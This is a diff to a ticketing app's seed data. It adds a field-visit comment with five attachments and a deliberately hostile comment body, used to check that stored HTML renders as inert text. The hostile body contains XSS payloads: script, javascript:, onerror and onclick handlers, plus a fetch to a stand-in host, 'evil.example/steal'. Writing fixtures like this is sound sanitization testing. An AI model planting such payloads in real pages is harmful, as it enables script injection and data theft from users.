@@ -140,5 +140,44 @@ function ticketComments(i: number, created: number, updated: number): SeedCommen
           : [seedAttachment('outage-report.pdf')],
     });
   }
+  if (i === 0) list.push(...fieldVisit(created, updated));
   return list;
+}
+
+/**
+ * The first ticket carries a comment of every attachment type and one whose stored body tries to
+ * run script and reach a foreign host; the app must show it as inert text.
+ */
+export const HOSTILE_COMMENT_BODY =
+  '<div class="zd-comment" dir="auto"><p dir="auto">Gate code is <b>4471</b>. See ' +
+  '<a href="javascript:alert(\'link\')">the gate map</a>.</p>' +
+  "<script>alert('script');fetch('http://evil.example/steal')</script>" +
+  '<img src="data:image/png;base64,AAAA" onerror="alert(\'onerror\')">' +
+  '<iframe src="http://evil.example/frame"></iframe>' +
+  '<link rel="stylesheet" href="http://evil.example/style.css">' +
+  '<p dir="auto" style="background:url(http://evil.example/bg.png)" onclick="alert(\'click\')">' +
+  'Call the NOC before entry.</p></div>';
+
+function fieldVisit(created: number, updated: number): SeedComment[] {
+  const at = (share: number) => iso(created + (updated - created) * share);
+  return [
+    {
+      author_name: 'Grace Mensah',
+      created_at: at(0.7),
+      html_body: commentHtml('Cabinet photos: survey, meter, door, night view and the report.'),
+      attachments: [
+        seedAttachment('site-survey.png'),
+        seedAttachment('meter-reading.jpeg'),
+        seedAttachment('cabinet-door.jpg'),
+        seedAttachment('tower-night.gif'),
+        seedAttachment('outage-report.pdf'),
+      ],
+    },
+    {
+      author_name: 'Unknown Sender',
+      created_at: at(0.8),
+      html_body: HOSTILE_COMMENT_BODY,
+      attachments: [],
+    },
+  ];
 }
